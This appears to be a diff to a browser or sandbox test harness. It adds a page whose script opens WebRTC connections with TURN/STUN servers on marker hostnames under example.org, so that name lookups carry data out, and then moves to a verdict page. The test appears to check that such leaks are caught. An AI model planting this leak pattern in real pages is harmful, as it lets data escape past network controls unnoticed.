@@ -297,3 +297,33 @@ def recording_program(folder, name):
         program.write(f'#!/bin/sh\necho "$(basename "$0") $#${{1:+ $1}}" >> "{record}"\n')
     os.chmod(script, 0o755)
     return record
+
+
+LOOKUP_NAME = "leakage"  # seven letters: its length byte shows as \7 in a trace
+LOOKUP_PAGE = """<html><head><title>001 Имена</title></head><body style="background:#ffffff">
+<script>
+// After a while (so that the watch on the shell is in place), servers are asked for by names
+// that carry data, from this page and from a fresh frame's own interfaces; then page NNN.
+setTimeout(() => {{
+  const frame = document.createElement('iframe');
+  document.body.appendChild(frame);
+  for (const Connection of [window.RTCPeerConnection, frame.contentWindow.RTCPeerConnection]) {{
+    try {{
+      const connection = new Connection({{iceServers: [
+        {{urls: 'turn:{name}.example.org:3478?transport=tcp', username: 'u', credential: 'x'}},
+        {{urls: 'stun:{name}.example.org:3478'}}]}});
+      connection.createDataChannel('leak');
+      connection.createOffer().then(offer => connection.setLocalDescription(offer)).catch(() => {{}});
+    }} catch (e) {{}}
+  }}
+  setTimeout(() => {{ location.href = 'verdict-{base}.htm'; }}, 4000);
+}}, 3000);
+</script></body></html>"""
+
+
+def lookup_course(root):
+    """The start page asks the engine to look up names that carry data (LOOKUP_NAME), then goes
+    on to page NNN."""
+    with open(os.path.join(root, "html/001f.htm"), "w", encoding="utf-8") as page:
+        page.write(LOOKUP_PAGE.format(name=LOOKUP_NAME, base=VERDICT_BASE))
+    write_verdict_pages(root, 1)
